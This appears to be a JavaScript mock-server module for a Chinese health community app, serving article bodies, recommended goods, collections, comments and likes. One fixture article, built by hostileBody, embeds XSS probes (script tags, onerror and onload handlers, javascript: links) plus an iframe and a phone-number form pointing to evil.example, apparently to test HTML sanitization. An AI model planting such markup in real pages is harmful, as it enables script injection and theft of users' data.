// One article with its body and goods, its collection by the member, its comments (paged,
// posted) and the likes of its comments, on the community service. Writes need a member.
const articles = require('./articles');
const {
  addComment,
  commentJson,
  commentsOf,
  findComment,
  setLike,
} = require('./article_comments_data');

/** An article whose body is about 200 KB of text, pictures and headings. */
const LARGE_ARTICLE_ID = 9901;
/** An article whose body carries the usual script injections among its paragraphs. */
const HOSTILE_ARTICLE_ID = 9902;
const LARGE_BODY_BYTES = 200 * 1024;
const MAX_COMMENT_CHARS = 200;

const JSON_TYPE = 'application/json; charset=utf-8';
const ok = () => ({ status: 200, body: 'true', contentType: JSON_TYPE });
const refuse = (status, message) => ({ status, body: { message } });
const notLoggedIn = () => refuse(401, '请先登录');
const noArticle = () => refuse(404, '文章不存在');

const baseOf = (state) => state.urls?.base ?? '';
const picture = (state, n) => `${baseOf(state)}static/img/${n}.png`;

const listArticles = articles.routes.find(
  ([method, path]) => method === 'GET' && path === '/article',
)[2];

/** The article as the lists show it, or null: news, videos and every wiki category. */
function listItem(state, articleId) {
  for (const type of ['news', 'video', 'wiki']) {
    const query = new URLSearchParams({ type, page_num: '1', page_size: '100' });
    const out = listArticles({ query, state, req: { headers: {} } });
    const found = out.body.data?.find((a) => a.article_id === articleId);
    if (found) return found;
  }
  return null;
}

const SPECIAL = {
  [LARGE_ARTICLE_ID]: {
    title: '（长文）慢病人群一年四季的饮食与运动全攻略',
    brief: '从春到冬，一篇讲清楚慢病人群怎么吃、怎么动。',
  },
  [HOSTILE_ARTICLE_ID]: {
    title: '转发前请先看清：常见健康谣言辨析',
    brief: '别让谣言影响了健康判断。',
  },
};

const PARAGRAPHS = [
  '规律作息是健康的基础，每天尽量在同一时间入睡和起床，午休不宜超过半小时。',
  '饮食上注意粗细搭配，每餐有蔬菜、有主食、有优质蛋白，少吃腌制和油炸食品。',
  '每周至少进行150分钟中等强度的有氧运动，比如快走、慢跑、游泳或骑车。',
  '定期体检可以帮助及早发现问题，有慢性病的朋友要按医嘱复查和服药。',
  '情绪和身体健康息息相关，遇到压力时可以通过运动、倾诉或冥想来放松。',
  '饮水要少量多次，一天约1500到1700毫升，不要等口渴了才喝。',
];

const paragraph = (n) => PARAGRAPHS[n % PARAGRAPHS.length];

/** One section of a body: headings of every level, paragraphs, a block, a picture, the logo. */
function section(state, articleId, n) {
  return [
    `<h2>${n + 1}、${['了解病因', '日常饮食', '科学运动', '定期监测'][n % 4]}</h2>`,
    `<p>${paragraph(n)}${paragraph(n + 1)}</p>`,
    `<h3>要点${n + 1}</h3>`,
    `<div>${paragraph(n + 2)}</div>`,
    `<img src="${picture(state, ((articleId * 7 + n) % 400) + 1)}" alt="配图${n + 1}">`,
    `<h4>小贴士</h4>`,
    `<p>${paragraph(n + 3)}</p>`,
  ].join('');
}

function ordinaryBody(state, article) {
  const id = article.article_id;
  return [
    `<h1>${article.brief}</h1>`,
    `<p>${paragraph(id)}</p>`,
    section(state, id, 0),
    id % 2 === 0 ? '<ziltra horizontal></ziltra>' : '<ziltra></ziltra>',
    section(state, id, 1),
    '<h5>本文内容仅供参考，不能替代医生的诊断和治疗。</h5>',
    `<h6>编辑：健康小助手</h6>`,
  ].join('');
}

function largeBody(state) {
  const parts = ['<h1>一年四季的健康计划</h1>', '<ziltra horizontal></ziltra>'];
  let size = 0;
  for (let n = 0; size < LARGE_BODY_BYTES; n++) {
    const part = section(state, LARGE_ARTICLE_ID, n);
    parts.push(part);
    size += Buffer.byteLength(part, 'utf8');
  }
  parts.push('<h6>全文完</h6>');
  return parts.join('');
}

// Each line tries a different way to run code or reach out from the body.
function hostileBody(state) {
  return [
    '<h1>这些说法可信吗？</h1>',
    '<p>谣言一：隔夜水不能喝。</p>',
    '<script>document.title="hacked";alert(1)</script>',
    '<p>事实：密封保存的白开水隔夜后仍可饮用。</p>',
    '<img src="x" onerror="alert(1)">',
    `<img src="${picture(state, 42)}" onerror="alert(2)" alt="配图">`,
    '<p><a href="javascript:alert(1)">点击领取体检券</a></p>',
    '<iframe src="https://evil.example/"></iframe>',
    '<svg onload="alert(1)"><circle r="5"></circle></svg>',
    '<div style="background:url(javascript:alert(1));color:#e53935">谣言二：吃素一定更健康。</div>',
    '<p onclick="alert(1)">事实：长期纯素需要注意补充维生素B12和优质蛋白。</p>',
    '<form action="https://evil.example/"><input name="phone" value="请输入手机号"></form>',
    '<style>p{display:none}</style>',
    '<h6>辟谣小组</h6>',
  ].join('');
}

/** Goods an article recommends: name, price and the drawing of its picture. */
const GOODS = [
  ['有机枸杞 250g', 59.9, 'goji-tea'],
  ['低GI燕麦片 1kg', 39, 'oatmeal'],
  ['上臂式电子血压计', 199, 'blood-pressure'],
  ['家用血糖仪套装（含50片试纸，送采血笔和收纳包）', 268, 'glucose-meter'],
  ['深海鱼油软胶囊 100粒', 128.5, 'fish-oil'],
  ['记忆棉护腰坐垫', 89, 'cushion'],
  ['无糖豆浆粉 30袋', 45, 'soymilk'],
  ['艾草足浴包 20包', 29.9, 'foot-bath'],
];
/** The goods' pictures are the row pictures from here, one for each of GOODS. */
const GOODS_PICTURE_BASE = 740;

/** The drawing of row picture `n` when it is recommended goods; null for any other number. */
function goodsDrawing(n) {
  return GOODS[n - GOODS_PICTURE_BASE]?.[2] ?? null;
}

const SCENES = ['shop', 'category', 'hot'];

function goodsOf(state, articleId) {
  // Every ninth article recommends nothing.
  const count = articleId % 9 === 0 ? 0 : (articleId % 4) + 1;
  return Array.from({ length: count }, (_, i) => {
    const k = (articleId + i) % GOODS.length;
    return {
      goods_id: 5000 + k,
      goods_name: GOODS[k][0],
      price: GOODS[k][1],
      thumbnail: picture(state, GOODS_PICTURE_BASE + k),
      seller_name: '健康优选旗舰店',
    };
  });
}

function collections(state) {
  state.data.article_collections ??= {};
  return state.data.article_collections;
}

const collectedBy = (state, member) =>
  member ? (collections(state)[member.member_id] ??= new Set()) : new Set();

/** The article with its body and goods as `member` sees it, or null for an unknown id. */
function detailOf(state, articleId, member) {
  const special = SPECIAL[articleId];
  const listed = special ? null : listItem(state, articleId);
  if (!special && !listed) return null;
  const time = Date.UTC(2026, 0, 20, 2, 30);
  const article = listed ?? {
    article_id: articleId,
    title: special.title,
    category: '',
    type: 'news',
    source: 'owner',
    gmt_create: time,
    gmt_modified: time,
    publish_time: time,
    brief: special.brief,
    author: '健康小助手',
    thumbnail_list: '',
    deleted: false,
    published: true,
    like_num: 0,
    collection_num: 0,
    read_num: 12345,
    video_src: '',
    duration: 0,
    count: 0,
  };
  let content;
  if (articleId === LARGE_ARTICLE_ID) content = largeBody(state);
  else if (articleId === HOSTILE_ARTICLE_ID) content = hostileBody(state);
  else content = ordinaryBody(state, article);
  const goods = goodsOf(state, articleId);
  const scene = SCENES[articleId % SCENES.length];
  return {
    ...article,
    // The detail counts whole seconds.
    duration: Math.round(article.duration),
    content,
    goods_list: goods,
    goods_id_list: goods.map((g) => g.goods_id).join(','),
    sale_scene: scene,
    sale_scene_id: scene === 'shop' ? String(100 + (articleId % 10)) : String(10 + (articleId % 6)),
    comment_num: commentsOf(state, articleId).length,
    collected: collectedBy(state, member).has(articleId),
  };
}

const positiveInt = (text, fallback) => {
  if (text === null) return fallback;
  return /^\d+$/.test(text) && Number(text) >= 1 ? Number(text) : NaN;
};

// GET article/{id}
function getArticle({ state, params, member }) {
  const article = detailOf(state, Number(params[0]), member);
  return article ? { status: 200, body: article } : noArticle();
}

// POST and DELETE article/{id}/collection
const collect =
  (on) =>
  ({ state, params, member }) => {
    if (!member) return notLoggedIn();
    const articleId = Number(params[0]);
    if (!detailOf(state, articleId, member)) return noArticle();
    const set = collectedBy(state, member);
    if (on && set.has(articleId)) return refuse(400, '已经收藏过了');
    if (!on && !set.has(articleId)) return refuse(400, '尚未收藏');
    if (on) set.add(articleId);
    else set.delete(articleId);
    return ok();
  };

// GET article/{id}/comment?page_num=&page_size=: the newest comment first.
function commentPage({ state, params, query, member }) {
  const pageNum = positiveInt(query.get('page_num'), 1);
  const pageSize = positiveInt(query.get('page_size'), 20);
  if (!(pageNum >= 1) || !(pageSize >= 1 && pageSize <= 100)) return refuse(400, '分页参数错误');
  const rows = commentsOf(state, params[0]);
  return {
    status: 200,
    body: {
      data: rows
        .slice((pageNum - 1) * pageSize, pageNum * pageSize)
        .map((c) => commentJson(c, member)),
      page_no: pageNum,
      page_size: pageSize,
      data_total: rows.length,
    },
  };
}

// POST article/{id}/comment?content=
function postComment({ state, params, query, member }) {
  if (!member) return notLoggedIn();
  const content = (query.get('content') ?? '').trim();
  if (content === '') return refuse(400, '评论内容不能为空');
  if (Array.from(content).length > MAX_COMMENT_CHARS) return refuse(400, '评论内容过长');
  return { status: 200, body: commentJson(addComment(state, params[0], member, content), member) };
}

// POST and DELETE article/{id}/comment/{cid}/like
const commentLike =
  (like) =>
  ({ state, params, member }) => {
    if (!member) return notLoggedIn();
    const comment = findComment(state, params[0], params[1]);
    if (!comment) return refuse(404, '评论不存在');
    const done = setLike(comment, member, like);
    return done.ok ? ok() : refuse(400, done.message);
  };

const routes = [
  ['GET', /^\/article\/(\d+)$/, getArticle],
  ['POST', /^\/article\/(\d+)\/collection$/, collect(true)],
  ['DELETE', /^\/article\/(\d+)\/collection$/, collect(false)],
  ['GET', /^\/article\/(\d+)\/comment$/, commentPage],
  ['POST', /^\/article\/(\d+)\/comment$/, postComment],
  ['POST', /^\/article\/(\d+)\/comment\/(\d+)\/like$/, commentLike(true)],
  ['DELETE', /^\/article\/(\d+)\/comment\/(\d+)\/like$/, commentLike(false)],
];

module.exports = { routes, goodsDrawing, LARGE_ARTICLE_ID, HOSTILE_ARTICLE_ID };
